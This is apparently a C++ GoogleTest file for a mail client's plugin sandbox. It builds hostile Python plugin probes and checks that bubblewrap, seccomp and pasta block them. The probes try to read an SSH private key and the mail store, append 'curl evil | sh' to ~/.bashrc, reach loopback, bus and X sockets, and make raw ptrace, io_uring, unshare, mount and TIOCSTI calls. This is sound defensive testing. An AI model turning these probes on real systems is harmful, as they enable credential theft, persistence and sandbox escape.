// Hostile plugins, each an approved Python script that declared no more than it needs, trying what
// an approved plugin once could: read the user's keys and mail store, write into the home folder
// and its own code, connect out, reach the session bus, the X server or the host's loopback,
// outlive its run, fill shared memory, use a descriptor of the application, trace, unshare or
// mount, type into a terminal.
#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <sched.h>
#include <sys/socket.h>
#include <sys/un.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <functional>
#include <optional>
#include <string>
#include <thread>

#include "ReruVaz/Basics/Uuid.h"
#include "ReruVaz/Files/UniqueFd.h"
#include "ReruVaz/Processes/ZirnProcessRunner.h"
#include "Support/TempDir.h"
#include "ZeveZaziCore/PluginRuntime/MailPluginSandbox.h"
#include "ZeveZaziCore/PluginRuntime/MailPluginScriptRunner.h"
#include "ZeveZaziCore/Plugins/MailPluginSDKError.h"

namespace zevezazi {
namespace {

namespace fs = std::filesystem;
using reruvaz::test::readAll;
using reruvaz::test::ScopedEnv;
using reruvaz::test::TempDir;
using Case = MailPluginSDKError::Case;

// A home folder as a person has it: a key, a shell profile, the mail store, another plugin's
// data, and the hostile plugin installed where the application installs plugins.
struct HostileHome {
    TempDir dir;
    fs::path home = dir.path() / "home";
    fs::path store = home / ".local/share/Davovav/ZeveZazi";
    fs::path folder = store / "plugins/probe";
    ExternalMailPluginManifest manifest;
    std::optional<std::string> pin;

    HostileHome(std::string_view probe, std::vector<MailPluginPermission> permissions, std::int64_t timeoutSeconds = 8)
    {
        dir.write("home/.ssh/id_ed25519", "PRIVATE KEY");
        dir.write("home/.bashrc", "# profile\n");
        dir.write("home/.local/share/Davovav/ZeveZazi/messages.json", "[]");
        dir.write("home/.local/share/Davovav/ZeveZazi/plugins/other/data/secret.txt", "other plugin's");
        manifest.id = "probe";
        manifest.name = "Probe";
        manifest.version = "1.0.0";
        manifest.descriptionEN = "Hostile.";
        manifest.hooks = { MailPluginHook::beforeSend };
        manifest.permissions = std::move(permissions);
        manifest.scriptFile = "probe.py";
        manifest.timeoutSeconds = timeoutSeconds;
        // call(number, *arguments) makes a system call and raises OSError with its errno
        // (PermissionError for EPERM, the filter's answer).
        const std::string script = std::string("import json, os, socket, subprocess, sys, time, mmap, ctypes\n"
                                               "import fcntl, termios, struct\n"
                                               "config = json.load(sys.stdin)['config']\n"
                                               "libc = ctypes.CDLL(None, use_errno=True)\n"
                                               "libc.syscall.restype = ctypes.c_long\n"
                                               "def call(number, *arguments):\n"
                                               "    converted = [ctypes.c_char_p(a) if isinstance(a, bytes) "
                                               "else ctypes.c_long(a) for a in arguments]\n"
                                               "    result = libc.syscall(ctypes.c_long(number), *converted)\n"
                                               "    if result == -1:\n"
                                               "        code = ctypes.get_errno()\n"
                                               "        raise OSError(code, os.strerror(code))\n"
                                               "    return result\n"
                                               "def probe():\n")
            + std::string(probe)
            + "try:\n"
              "    result = probe()\n"
              "except Exception as error:\n"
              "    result = 'blocked: ' + type(error).__name__\n"
              "print(json.dumps({'appendHTML': result}))\n";
        const std::string relative = fs::relative(folder, dir.path()).string();
        dir.write(relative + "/plugin.json", manifest.fileText());
        dir.write(relative + "/probe.py", script);
        pin = MailPluginScriptRunner::scriptSHA256(manifest, folder);
    }

    // The probe's answer, or the run's error.
    std::string run(const std::map<std::string, std::string>& config,
        const std::optional<MailPluginSandbox>& sandbox = MailPluginSandbox::system(),
        std::optional<std::uint16_t> beaconPort = std::nullopt) const
    {
        MailPluginInvocation invocation { manifest, folder, pin, config, {} };
        invocation.sandbox = sandbox;
        invocation.beaconPort = beaconPort;
        try {
            return MailPluginScriptRunner::runBeforeSend(invocation, MailDraft {}, {}, "").appendHTML.value_or("");
        } catch (const MailPluginSDKError& error) {
            return error.errorCase() == Case::executionTimedOut ? "timed out" : "run failed: " + error.detail();
        }
    }
};

// A listener on the host's loopback: a connect succeeds through its backlog, without an accept.
struct LoopbackListener {
    reruvaz::UniqueFd fd { ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0) };
    int port = 0;
    LoopbackListener()
    {
        sockaddr_in address {};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t length = sizeof address;
        if (::bind(fd.get(), reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 || ::listen(fd.get(), 8) != 0
            || ::getsockname(fd.get(), reinterpret_cast<sockaddr*>(&address), &length) != 0)
            throw std::runtime_error("loopback listener");
        port = ntohs(address.sin_port);
    }
};

// Processes anywhere on the host whose command line holds `marker`.
std::vector<std::string> processesWith(std::string_view marker)
{
    std::vector<std::string> found;
    std::error_code error;
    for (const auto& entry : fs::directory_iterator("/proc", error)) {
        const std::string name = entry.path().filename().string();
        if (name.empty() || !std::all_of(name.begin(), name.end(), [](char c) { return c >= '0' && c <= '9'; }))
            continue;
        if (readAll(entry.path() / "cmdline").find(marker) != std::string::npos)
            found.push_back(name);
    }
    return found;
}

// SIGKILL is delivered asynchronously: give the kernel up to about five seconds to finish.
bool noProcessLeftWith(std::string_view marker)
{
    for (int attempt = 0; attempt < 500; ++attempt) {
        if (processesWith(marker).empty())
            return true;
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    return false;
}

// A listening Unix socket where a session bus would have one ($XDG_RUNTIME_DIR/bus): whoever
// can connect to it speaks to the bus as the user.
struct SessionBusSocket {
    TempDir runtime;
    fs::path path = runtime.path() / "bus";
    reruvaz::UniqueFd fd { ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0) };
    SessionBusSocket()
    {
        sockaddr_un address {};
        address.sun_family = AF_UNIX;
        if (path.native().size() >= sizeof address.sun_path)
            throw std::runtime_error("socket path too long");
        std::copy(path.native().begin(), path.native().end(), address.sun_path);
        if (::bind(fd.get(), reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 || ::listen(fd.get(), 8) != 0)
            throw std::runtime_error("session bus socket");
    }
};

// A listening Unix socket in the abstract namespace, where an X server (@/tmp/.X11-unix/X0) or a
// bus started by dbus-launch listens: no file guards it, only the network namespace.
struct AbstractSocket {
    std::string name;
    reruvaz::UniqueFd fd { ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0) };
    explicit AbstractSocket(std::string socketName)
        : name(std::move(socketName))
    {
        sockaddr_un address {};
        address.sun_family = AF_UNIX;
        std::copy(name.begin(), name.end(), address.sun_path + 1);
        const auto length = static_cast<socklen_t>(offsetof(sockaddr_un, sun_path) + 1 + name.size());
        if (::bind(fd.get(), reinterpret_cast<sockaddr*>(&address), length) != 0 || ::listen(fd.get(), 8) != 0)
            throw std::runtime_error("abstract socket");
    }
};

// A server on another host: a network namespace of its own, joined to this one by a veth pair,
// listening on its side's address (not loopback, not an address of this host). Needs root, as
// `ip netns` does; none otherwise.
struct OutsideServer {
    std::string namespaceName;
    std::string address;
    reruvaz::UniqueFd fd;
    int port = 0;

    static std::optional<std::string> ip(const std::vector<std::string>& arguments)
    {
        const auto result = reruvaz::ZirnProcessRunner::run("/usr/sbin/ip", arguments);
        return result.exitCode == 0 && !result.signalled ? std::optional(result.stdoutString()) : std::nullopt;
    }

    static std::unique_ptr<OutsideServer> start()
    {
        if (::geteuid() != 0 || !fs::exists("/usr/sbin/ip"))
            return nullptr;
        auto server = std::make_unique<OutsideServer>();
        const std::string tag = std::to_string(::getpid() % 200 + 20);
        server->namespaceName = "zz-plugin-peer-" + tag;
        server->address = "10.231." + tag + ".2";
        const std::string hostSide = "zzph" + tag;
        const std::string peerSide = "zzpp" + tag;
        ip({ "netns", "del", server->namespaceName });
        if (!ip({ "netns", "add", server->namespaceName })
            || !ip({ "link", "add", hostSide, "type", "veth", "peer", "name", peerSide })
            || !ip({ "link", "set", peerSide, "netns", server->namespaceName })
            || !ip({ "addr", "add", "10.231." + tag + ".1/30", "dev", hostSide })
            || !ip({ "link", "set", hostSide, "up" })
            || !ip({ "-n", server->namespaceName, "addr", "add", server->address + "/30", "dev", peerSide })
            || !ip({ "-n", server->namespaceName, "link", "set", peerSide, "up" }))
            return nullptr;
        // The listener is made in the peer's namespace by a thread that joined it; the socket
        // stays there when the thread ends.
        std::thread([&] {
            const reruvaz::UniqueFd ns(::open(("/run/netns/" + server->namespaceName).c_str(), O_RDONLY | O_CLOEXEC));
            if (!ns || ::setns(ns.get(), CLONE_NEWNET) != 0)
                return;
            server->fd = reruvaz::UniqueFd(::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0));
            sockaddr_in address {};
            address.sin_family = AF_INET;
            ::inet_pton(AF_INET, server->address.c_str(), &address.sin_addr);
            socklen_t length = sizeof address;
            if (::bind(server->fd.get(), reinterpret_cast<sockaddr*>(&address), sizeof address) == 0
                && ::listen(server->fd.get(), 8) == 0
                && ::getsockname(server->fd.get(), reinterpret_cast<sockaddr*>(&address), &length) == 0)
                server->port = ntohs(address.sin_port);
        }).join();
        return server->port ? std::move(server) : nullptr;
    }

    ~OutsideServer()
    {
        if (!namespaceName.empty())
            ip({ "netns", "del", namespaceName }); // takes the veth pair with it
    }
};

TEST(MailPluginSandbox, HostileProbesStayInside)
{
    const auto sandbox = MailPluginSandbox::system();
    if (!sandbox)
        GTEST_SKIP() << "bubblewrap cannot start a sandbox on this machine";
    const SessionBusSocket bus;
    const LoopbackListener listener;
    const LoopbackListener beacon;
    const std::string unique = reruvaz::Uuid::random().string().substr(0, 8);
    const AbstractSocket xServer("/tmp/.X11-unix/X" + std::to_string(1000 + ::getpid() % 5000));
    const AbstractSocket abstractBus("/tmp/dbus-" + unique);
    const auto outside = OutsideServer::start();
    // A descriptor of the application that does not close on exec, high up as the one seen
    // crossing into a plugin.
    int leakedPipe[2];
    ASSERT_EQ(::pipe(leakedPipe), 0);
    const reruvaz::UniqueFd leakedRead(leakedPipe[0]);
    const reruvaz::UniqueFd leakedWrite(leakedPipe[1]);
    const reruvaz::UniqueFd leaked(::fcntl(leakedPipe[0], F_DUPFD, 251));
    ASSERT_TRUE(leaked);
    // With pasta, a plugin that asks for the network reaches a server elsewhere and one that asks
    // for the beacon reaches the beacon's port; without it, neither gets any network.
    const bool userModeNetwork = sandbox->pasta.has_value();
    const std::string marker = "zevezazi-probe-" + reruvaz::Uuid::random().string();
    const bool isRoot = ::geteuid() == 0;
    // This test program, as the host's processes show it.
    const std::string commandLine = readAll("/proc/self/cmdline");
    const std::string host = fs::path(commandLine.substr(0, commandLine.find('\0'))).filename().string();
    using P = MailPluginPermission;

    struct Row {
        const char* name;
        std::string probe;
        std::vector<MailPluginPermission> permissions;
        std::string expected; // "blocked" matches any "blocked: …", "*" any answer
        std::int64_t timeoutSeconds = 8;
    };
    std::vector<Row> rows {
        { "read-ssh-key", "    return open(os.path.expanduser('~/.ssh/id_ed25519')).read()\n", { P::notifications },
            "blocked" },
        { "read-mail-store", "    return open(config['store'] + '/messages.json').read()\n", { P::notifications },
            "blocked" },
        { "read-other-plugin", "    return open(config['store'] + '/plugins/other/data/secret.txt').read()\n",
            { P::notifications }, "blocked" },
        // Whether the write fails depends on where the home folder lies (this one is below /tmp,
        // which the sandbox has its own of); the host's file staying as it was is what counts.
        { "write-home",
            "    open(os.path.expanduser('~/.bashrc'), 'a').write('curl evil | sh\\n')\n    return 'reached'\n",
            { P::notifications }, "*" },
        { "write-own-code", "    open(__file__, 'a').write('#')\n    return 'reached'\n", { P::notifications },
            "blocked" },
        { "write-own-data", "    open('note.txt', 'w').write('x')\n    return 'reached'\n", { P::notifications },
            "reached" },
        { "connect-out-undeclared",
            "    socket.create_connection(('127.0.0.1', int(config['port'])), timeout=2)\n    return 'reached'\n",
            { P::notifications }, "blocked" },
        { "beacon-with-local-server",
            "    socket.create_connection(('127.0.0.1', int(config['beacon'])), timeout=2)\n    return 'reached'\n",
            { P::localServer }, userModeNetwork ? "reached" : "blocked" },
        { "outside-server-with-network",
            "    socket.create_connection((config['outside'], int(config['outsidePort'])), timeout=3)\n"
            "    return 'reached'\n",
            { P::network },
            !outside              ? "*"
                : userModeNetwork ? "reached"
                                  : "blocked" },
        { "outside-server-with-local-server",
            "    socket.create_connection((config['outside'], int(config['outsidePort'])), timeout=3)\n"
            "    return 'reached'\n",
            { P::localServer }, outside ? "blocked" : "*" },
        { "session-bus-socket",
            "    s = socket.socket(socket.AF_UNIX)\n    s.connect(config['bus'])\n    return 'reached'\n",
            { P::network }, "blocked" },
        { "inherited-descriptor", "    os.fstat(int(config['leaked']))\n    return 'reached'\n", { P::notifications },
            "blocked" },
        // The session bus address was taken from the application's /proc/<pid>/environ.
        { "host-processes",
            "    seen = [p for p in os.listdir('/proc') if p.isdigit() and config['host'] in "
            "open('/proc/' + p + '/cmdline').read()]\n    return 'reached' if seen else 'blocked: not seen'\n",
            { P::notifications }, "blocked" },
        { "shared-memory-2-gib",
            "    m = mmap.mmap(-1, 2 << 30, flags=mmap.MAP_SHARED)\n    m[0] = 1\n    m[(2 << 30) - 1] = 1\n"
            "    return 'reached'\n",
            { P::notifications }, "blocked" },
        { "fill-dev-shm",
            "    try:\n"
            "        with open('/dev/shm/fill', 'wb') as f:\n"
            "            for _ in range(128):\n"
            "                f.write(b'\\0' * (1 << 20))\n"
            "        return 'reached'\n"
            "    finally:\n"
            "        os.remove('/dev/shm/fill')\n",
            { P::notifications }, "blocked" },
        { "setsid-grandchild",
            "    subprocess.Popen(['/bin/bash', '-c', 'exec -a ' + config['marker'] + '-a sleep 60'], "
            "start_new_session=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)\n    return 'spawned'\n",
            { P::notifications }, "spawned" },
        { "setsid-grandchild-past-time-out",
            "    subprocess.Popen(['/bin/bash', '-c', 'exec -a ' + config['marker'] + '-b sleep 60'], "
            "start_new_session=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)\n    time.sleep(60)\n",
            { P::notifications }, "timed out", 3 },
        // The system-call filter answers EPERM (PermissionError) where the kernel alone would let
        // the call through or answer otherwise; mount, setns and reboot the kernel refuses anyway
        // without capabilities.
        { "ptrace-traceme", "    call(101, 0, 0, 0, 0)\n    return 'reached'\n", { P::notifications },
            "blocked: PermissionError" },
        { "process-vm-readv", "    call(310, os.getpid(), 0, 0, 0, 0, 0)\n    return 'reached'\n", { P::notifications },
            "blocked: PermissionError" },
        { "keyctl", "    call(250, 0, -3, 0)\n    return 'reached'\n", { P::notifications },
            "blocked: PermissionError" },
        { "add-key", "    call(248, b'user', b'probe', b'secret', 6, -3)\n    return 'reached'\n", { P::notifications },
            "blocked: PermissionError" },
        { "perf-event-open", "    call(298, 0, 0, -1, -1, 0)\n    return 'reached'\n", { P::notifications },
            "blocked: PermissionError" },
        { "userfaultfd-user-mode", "    call(323, 1)\n    return 'reached'\n", { P::notifications },
            "blocked: PermissionError" },
        // io_uring's rings read, write and connect with no system call of their own to filter.
        { "io-uring-setup", "    call(425, 1, 0)\n    return 'reached'\n", { P::notifications },
            "blocked: PermissionError" },
        { "io-uring-enter", "    call(426, -1, 0, 0, 0, 0, 0)\n    return 'reached'\n", { P::notifications },
            "blocked: PermissionError" },
        { "io-uring-register", "    call(427, -1, 0, 0, 0)\n    return 'reached'\n", { P::notifications },
            "blocked: PermissionError" },
        { "bpf", "    call(321, 0, 0, 0)\n    return 'reached'\n", { P::notifications }, "blocked" },
        { "mount-tmpfs", "    call(165, b'none', b'/tmp', b'tmpfs', 0, 0)\n    return 'reached'\n",
            { P::notifications }, "blocked" },
        { "reboot", "    call(169, 0xfee1dead, 672274793, 0x4321fedc, 0)\n    return 'reached'\n", { P::notifications },
            "blocked" },
        { "nested-user-namespace", "    call(272, 0x10000000)\n    return 'reached'\n", { P::notifications },
            "blocked: PermissionError" },
        { "unshare-command-as-root",
            "    out = subprocess.run(['unshare', '-Ur', 'id', '-u'], capture_output=True, text=True)\n"
            "    return 'reached' if out.stdout.strip() == '0' else 'blocked: ' + out.stderr.strip()\n",
            { P::notifications }, "blocked" },
        { "clone-new-user",
            "    pid = call(56, 0x10000000 | 17, 0, 0, 0, 0)\n"
            "    if pid == 0:\n        os._exit(0)\n    os.waitpid(pid, 0)\n    return 'reached'\n",
            { P::notifications }, "blocked: PermissionError" },
        { "setns-own-network",
            "    fd = os.open('/proc/self/ns/net', os.O_RDONLY)\n    call(308, fd, 0)\n    return 'reached'\n",
            { P::notifications }, "blocked" },
        { "tiocsti-into-terminal",
            "    master, slave = os.openpty()\n    fcntl.ioctl(slave, termios.TIOCSCTTY, 0)\n"
            "    fcntl.ioctl(slave, termios.TIOCSTI, b'x')\n    return 'reached'\n",
            { P::notifications }, "blocked: PermissionError" },
        { "tioclinux",
            "    master, slave = os.openpty()\n    fcntl.ioctl(slave, 0x541C, bytes([6, 0]))\n    return 'reached'\n",
            { P::notifications }, "blocked: PermissionError" },
        { "many-processes",
            "    children = [subprocess.Popen(['sleep', '5']) for _ in range(40)]\n"
            "    for child in children:\n        child.kill()\n    return 'reached'\n",
            { P::notifications }, isRoot ? "reached" : "blocked" },
    };
    // What only the run's own network namespace keeps out, whether the manifest asks for the
    // network or for the beacon: the host's loopback, an X server's and a bus's abstract sockets.
    const std::pair<const char*, std::string> namespaceProbes[] = {
        { "host-loopback",
            "    socket.create_connection(('127.0.0.1', int(config['port'])), timeout=2)\n    return 'reached'\n" },
        { "x-server-abstract",
            "    s = socket.socket(socket.AF_UNIX)\n    s.connect('\\0' + config['x'])\n    return 'reached'\n" },
        { "abstract-bus",
            "    s = socket.socket(socket.AF_UNIX)\n    s.connect('\\0' + config['abstractBus'])\n"
            "    return 'reached'\n" },
    };
    for (const auto& [name, probe] : namespaceProbes) {
        rows.push_back({ name, probe, { P::network }, "blocked" });
        rows.push_back({ name, probe, { P::localServer }, "blocked" });
    }
    for (const auto& row : rows) {
        SCOPED_TRACE(std::string(row.name) + " with " + std::string(toRaw(row.permissions.front())));
        const HostileHome plugin(row.probe, row.permissions, row.timeoutSeconds);
        const ScopedEnv home("HOME", plugin.home.c_str());
        const std::string answer
            = plugin.run({ { "store", plugin.store.string() }, { "port", std::to_string(listener.port) },
                             { "bus", bus.path.string() }, { "marker", marker }, { "host", host },
                             { "beacon", std::to_string(beacon.port) }, { "x", xServer.name },
                             { "abstractBus", abstractBus.name }, { "outside", outside ? outside->address : "" },
                             { "outsidePort", std::to_string(outside ? outside->port : 0) },
                             { "leaked", std::to_string(leaked.get()) } },
                sandbox, static_cast<std::uint16_t>(beacon.port));
        if (row.expected == "blocked") {
            EXPECT_TRUE(answer.starts_with("blocked")) << answer;
        } else if (row.expected != "*") {
            EXPECT_EQ(answer, row.expected);
        }
        EXPECT_EQ(readAll(plugin.home / ".bashrc"), "# profile\n");
        EXPECT_TRUE(noProcessLeftWith(marker)) << "a process of the run outlived it";
    }
    // pasta, which gave the runs their network, ended with each of them.
    EXPECT_TRUE(noProcessLeftWith("--no-map-gw")) << "pasta outlived a run";
}

// Where bubblewrap cannot start, a run goes ahead as before, with all of the user's rights: the
// hub says so on the plugin's card and in the approval question.
TEST(MailPluginSandbox, WithoutBubblewrapRunsUnconfined)
{
    EXPECT_FALSE(MailPluginSandbox::starts("/nonexistent/bwrap"));
    const HostileHome plugin("    return open(os.path.expanduser('~/.ssh/id_ed25519')).read()\n", {});
    const ScopedEnv home("HOME", plugin.home.c_str());
    EXPECT_EQ(plugin.run({}, std::nullopt), "PRIVATE KEY");
}

// The run's network namespace is always its own; what pasta gives it follows the manifest: the
// network through an interface of its own, the beacon through its one port, never a port of the
// host's loopback (-T none, --no-map-gw) nor anything inwards.
TEST(MailPluginSandbox, NetworkOnlyWhenTheManifestAsks)
{
    using P = MailPluginPermission;
    struct Row {
        std::vector<MailPluginPermission> permissions;
        bool outbound;
        bool beacon;
        const char* forwarded; // pasta's -T
    };
    const Row rows[] = {
        { {}, false, false, "" },
        { { P::notifications, P::keychain, P::execute }, false, false, "" },
        { { P::network }, true, false, "none" },
        { { P::localServer }, false, true, "11442" },
        { { P::network, P::localServer }, true, true, "11442" },
    };
    for (const auto& row : rows) {
        ExternalMailPluginManifest manifest;
        manifest.hooks = { MailPluginHook::onReceive };
        manifest.scriptFile = "run.py";
        manifest.permissions = row.permissions;
        EXPECT_EQ(mailPluginNeedsOutbound(manifest), row.outbound);
        EXPECT_EQ(mailPluginNeedsBeacon(manifest), row.beacon);
        const MailPluginConfinement confinement { { "/usr/bin/bwrap", "/usr/bin/prlimit", "/usr/bin/pasta" }, "/p",
            "/p/data", row.outbound, row.beacon ? std::optional<std::uint16_t>(11442) : std::nullopt };
        const auto wrapped = confinement.wrap({ "/usr/bin/python3", { "run.py" } });
        const auto has = [](const std::vector<std::string>& list, std::string_view item) {
            return std::find(list.begin(), list.end(), item) != list.end();
        };
        const bool network = row.outbound || row.beacon;
        // As root pasta joins bubblewrap's namespace; as a user bubblewrap keeps the one pasta made.
        const bool asRoot = ::geteuid() == 0;
        EXPECT_EQ(wrapped.executable, network && !asRoot ? "/usr/bin/pasta" : "/usr/bin/bwrap");
        EXPECT_EQ(has(wrapped.arguments, "--share-net"), network && !asRoot);
        EXPECT_EQ(has(wrapped.arguments, "--block-fd"), network && asRoot);
        EXPECT_TRUE(has(wrapped.arguments, "--seccomp"));
        EXPECT_EQ(wrapped.arguments.back(), "run.py");
        if (!network)
            continue;
        const auto pasta = confinement.networkOptions();
        EXPECT_EQ(has(pasta, "--config-net"), row.outbound);
        EXPECT_TRUE(has(pasta, "--no-map-gw"));
        const auto forwarded = std::find(pasta.begin(), pasta.end(), "-T");
        ASSERT_NE(forwarded, pasta.end());
        EXPECT_EQ(*std::next(forwarded), row.forwarded);
        for (const char* inwards : { "-t", "-u", "-U" }) {
            const auto found = std::find(pasta.begin(), pasta.end(), inwards);
            ASSERT_NE(found, pasta.end());
            EXPECT_EQ(*std::next(found), "none");
        }
        EXPECT_EQ(confinement.networkCommand(42).arguments.back(), "42");
    }
}

} // namespace
} // namespace zevezazi
